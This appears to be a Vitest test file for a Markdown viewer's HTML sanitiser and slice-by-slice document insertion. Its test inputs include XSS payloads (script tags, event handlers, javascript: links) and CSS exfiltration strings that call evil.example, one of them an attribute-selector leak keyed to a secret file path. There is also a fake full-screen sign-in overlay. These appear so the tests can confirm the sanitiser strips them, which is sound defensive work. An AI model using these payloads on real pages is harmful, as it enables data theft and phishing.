// @vitest-environment jsdom
import { describe, expect, it, vi } from "vitest";
import { sanitizeHtml, sanitizeToFragment } from "../src/viewers/sanitize";

describe("sanitising rendered Markdown", () => {
  it.each([
    ["<p>a</p><script>alert(1)</script>", "<p>a</p>"],
    ['<img src="x.png" onerror="alert(1)" alt="x">', '<img src="x.png" alt="x">'],
    ['<a href="javascript:alert(1)">go</a>', "<a>go</a>"],
    ['<a href=" JaVaScRiPt:alert(1)">go</a>', "<a>go</a>"],
    ['<div onclick="x()" onmouseover="y()">t</div>', "<div>t</div>"],
    ['<iframe src="https://example.org"></iframe><p>k</p>', "<p>k</p>"],
    ['<object data="x.swf"></object><embed src="y">', ""],
    ['<svg><script>alert(1)</script><circle r="1"/></svg>', '<svg><circle r="1"></circle></svg>'],
    ['<form action="https://evil"><input name="q"></form>', "<input>"],
    ['<base href="https://evil/">', ""],
  ])("cleans %j", (dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  it("keeps the markup a Markdown document is made of, heading ids included", () => {
    const html =
      '<h2 id="images">Images</h2><h3 id="forms">Forms</h3><p><strong>b</strong> <em>i</em> <del>d</del> <code>c</code></p>' +
      '<table><thead><tr><th style="text-align: right">h</th></tr></thead><tbody><tr><td style="text-align: right">1</td></tr></tbody></table>' +
      '<ul><li><input disabled="" type="checkbox"> task</li></ul><pre><code class="language-rs">fn</code></pre>' +
      '<sup class="footnote-reference"><a href="#n1">1</a></sup><div class="footnote-definition" id="n1"><sup class="footnote-definition-label">1</sup></div>' +
      '<a href="other.md" title="t">l</a><a name="old-anchor"></a><img src="a.png" alt="a" title="t"><details><summary>s</summary>x</details>';
    expect(sanitizeHtml(html)).toBe(html);
  });

  it("answers a fragment with the same cleaning", () => {
    const frag = sanitizeToFragment('<h1 id="t">T</h1><script>x()</script><p onclick="y()">p</p>');
    const div = document.createElement("div");
    div.append(frag);
    expect(div.innerHTML).toBe('<h1 id="t">T</h1><p>p</p>');
  });
});

describe("inserting a large document a slice at a time", () => {
  it("ends with the same cleaned body as inserting it at once", async () => {
    const { insertDocumentBody } = await import("../src/viewers/progressive-body");
    const block = (i: number) =>
      `<h2 id="s${i}">S${i}</h2><p onclick="x()">p <a href="javascript:y()">l</a></p><script>z()</script>` +
      `<iframe src="https://e.org"></iframe><div><img src="a.png" onerror="w()"><p>${"word ".repeat(4)}</p></div>`;
    let html = "";
    for (let i = 0; i < 60; i++) html += block(i);
    // A heading inside document-supplied markup must never become a cut.
    html +=
      '<details><summary>more</summary>\n<h2 id="inner">Inner</h2><p>x</p>\n</details>' + block(60);

    const once = document.createElement("div");
    once.append(sanitizeToFragment(html));

    const body = document.createElement("div");
    const queue: (() => void)[] = [];
    let slicesPrepared = 0;
    let finished = false;
    insertDocumentBody(html, body, {
      prepare: () => slicesPrepared++,
      done: () => (finished = true),
      maxBlocksPerSlice: 100,
      sliceBudgetMs: Infinity,
      progressiveFromChars: 1000,
      pieceChars: 500,
      schedule: (next) => queue.push(next),
    });
    expect(finished).toBe(false);
    // 100 parsed blocks minus the script and frame of every five-block group
    expect(body.querySelectorAll(":scope > .markdown-slice > *").length).toBe(60);
    while (queue.length) queue.shift()!();
    expect(finished).toBe(true);
    expect(slicesPrepared).toBeGreaterThan(1);
    const unwrapped = Array.from(body.children)
      .map((c) => (c.classList.contains("markdown-slice") ? c.innerHTML : c.outerHTML))
      .join("");
    expect(unwrapped).toBe(once.innerHTML);
    expect(unwrapped).not.toMatch(/script|onclick|onerror|iframe|javascript/);
  });

  it("inserts fewer blocks a slice while the browser takes long between slices, more when it is quick", async () => {
    const { insertDocumentBody, nextSliceBlocks, FIRST_SLICE_BLOCKS } =
      await import("../src/viewers/progressive-body");
    expect(
      [
        [64, 80],
        [8, 200],
        [64, 10],
        [1024, 0],
        [64, 30],
      ].map(([n, gap]) => nextSliceBlocks(n!, gap!)),
    ).toEqual([32, 8, 96, 1024, 64]);

    const html = "<p>x</p>".repeat(2000);
    let now = 0;
    const clock = vi.spyOn(performance, "now").mockImplementation(() => now);
    try {
      const body = document.createElement("div");
      const queue: (() => void)[] = [];
      const counts: number[] = [];
      const count = () => body.querySelectorAll("p").length;
      insertDocumentBody(html, body, {
        prepare: () => {},
        done: () => {},
        sliceBudgetMs: 5,
        progressiveFromChars: 10,
        // The clock stands still within a slice, so a slice ends at its count, not its budget.
        schedule: (next) => queue.push(next),
      });
      counts.push(count());
      // The browser then spends 100 ms laying out between slices: the count halves each time.
      for (let i = 0; i < 3; i++) {
        now += 100;
        queue.shift()!();
        counts.push(count() - counts.reduce((a, b) => a + b, 0));
      }
      expect(counts).toEqual([FIRST_SLICE_BLOCKS, FIRST_SLICE_BLOCKS / 2, 8, 8]);
    } finally {
      clock.mockRestore();
    }
  });
});

describe("cutting a large body where it parses the same", async () => {
  const { safeCutPoints } = await import("../src/viewers/progressive-body");
  const at = (html: string, needle: string) => html.indexOf(needle);

  it("cuts before top-level headings only, at least a piece apart", () => {
    const html =
      '<p>aaaa</p><h2 id="a">A</h2><div><h2 id="in">In</h2></div><p>b<br />c<img src="x"></p><h3 id="b">B</h3><hr /><h2 id="c">C</h2>';
    expect(safeCutPoints(html, 1)).toEqual([
      at(html, '<h2 id="a"'),
      at(html, '<h3 id="b"'),
      at(html, '<h2 id="c"'),
    ]);
    expect(safeCutPoints(html, 40)).toEqual([at(html, '<h3 id="b"')]);
  });

  it.each([
    ["an element left open", '<div><p>x</p><h2 id="a">A</h2>'],
    ["a stray closing tag", '</div><h2 id="a">A</h2>'],
    ["an implicitly closed paragraph", '<p>one<p>two</p><h2 id="a">A</h2>'],
  ])("gives up on %s", (_, html) => {
    expect(safeCutPoints(html, 1)).toEqual([]);
  });

  it("reads script and style contents as text and skips comments", () => {
    const html =
      '<script>if (a<b) x("<div>")</script><!-- <div> --><style>p>a{}</style><h2 id="a">A</h2>';
    expect(safeCutPoints(html, 1)).toEqual([at(html, "<h2")]);
  });

  it("finds closing tags of raw text in any case, and gives up when one is missing", () => {
    const html =
      '<SCRIPT>a("</div>")</Script><h2 id="a">A</h2><style>h2{}</STYLE><h2 id="b">B</h2>';
    expect(safeCutPoints(html, 1)).toEqual([at(html, '<h2 id="a"'), at(html, '<h2 id="b"')]);
    expect(safeCutPoints('<p>x</p><style>p{}<h2 id="a">A</h2>', 1)).toEqual([]);
  });

  it("keeps the cuts before a fault further on, and those pieces parse as the whole does", () => {
    const html =
      '<p>a</p><h2 id="a">A</h2><p>b</p><h2 id="b">B</h2><div><p>open<h2 id="c">C</h2><p>d</p>';
    const cuts = safeCutPoints(html, 1);
    expect(cuts).toEqual([at(html, '<h2 id="a"'), at(html, '<h2 id="b"')]);
    const parse = (s: string) => {
      const t = document.createElement("template");
      t.innerHTML = s;
      return t.innerHTML;
    };
    const pieces = [0, ...cuts].map((c, i, all) => html.slice(c, all[i + 1] ?? html.length));
    expect(pieces.map(parse).join("")).toBe(parse(html));
  });

  it("cuts a body of many raw-text elements where a piece allows", () => {
    const block = '<h2 id="s">S</h2><pre><code>x</code></pre><style>p{}</style><script>1</script>';
    const html = block.repeat(2000);
    const cuts = safeCutPoints(html, 10 * block.length);
    expect(cuts.length).toBe(199);
    for (const c of cuts) expect(html.startsWith("<h2", c)).toBe(true);
  });
});

describe("keeping a document's styles inside the document", () => {
  it.each([
    ["<style>body{display:none}</style><p>x</p>", "<p>x</p>"],
    ['<svg><style>*{fill:red}</style><circle r="1"/></svg>', '<svg><circle r="1"></circle></svg>'],
    // The attribute-selector leak: one remote fetch per matching path in the app's tree.
    [
      '<style>[data-path^="/home/ana/secret"]{background:url(https://evil.example/hit)}</style><p>y</p>',
      "<p>y</p>",
    ],
    [
      '<p style="color: red; background: url(https://evil.example/p)">z</p>',
      '<p style="color: red">z</p>',
    ],
    ["<p style=\"background-image:image-set('https://evil.example/p' 1x)\">z</p>", "<p>z</p>"],
    ['<p style="background:\\75rl(https://evil.example/p)">z</p>', "<p>z</p>"],
    ["<p style=\"@import 'https://evil.example/s.css'\">z</p>", "<p>z</p>"],
    [
      '<div style="position:fixed; inset:0; z-index:99999; background:white">Sign in</div>',
      '<div style="inset:0; z-index:99999; background:white">Sign in</div>',
    ],
    [
      '<div style="position: relative; top: 2px">r</div>',
      '<div style="position: relative; top: 2px">r</div>',
    ],
    ['<p style="width: 50%">w</p>', '<p style="width: 50%">w</p>'],
  ])("cleans %j", (dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean);
  });

  it("leaves the page outside the document as it was", () => {
    const outside = document.createElement("nav");
    outside.dataset.path = "/home/ana/secret.md";
    outside.textContent = "tree";
    document.body.append(outside);
    const body = document.createElement("article");
    body.append(
      sanitizeToFragment(
        "<style>body, nav{display:none !important} [data-path]{color:rgb(1, 2, 3)}</style>" +
          '<div style="position:fixed;top:0;left:0">fake</div><p>text</p>',
      ),
    );
    document.body.append(body);
    try {
      expect(document.querySelector("style")).toBeNull();
      expect(getComputedStyle(document.body).display).not.toBe("none");
      expect(getComputedStyle(outside).display).not.toBe("none");
      expect(getComputedStyle(outside).color).not.toBe("rgb(1, 2, 3)");
      expect(getComputedStyle(body.querySelector("div")!).position).not.toBe("fixed");
      expect(body.textContent).toBe("faketext");
    } finally {
      outside.remove();
      body.remove();
    }
  });
});
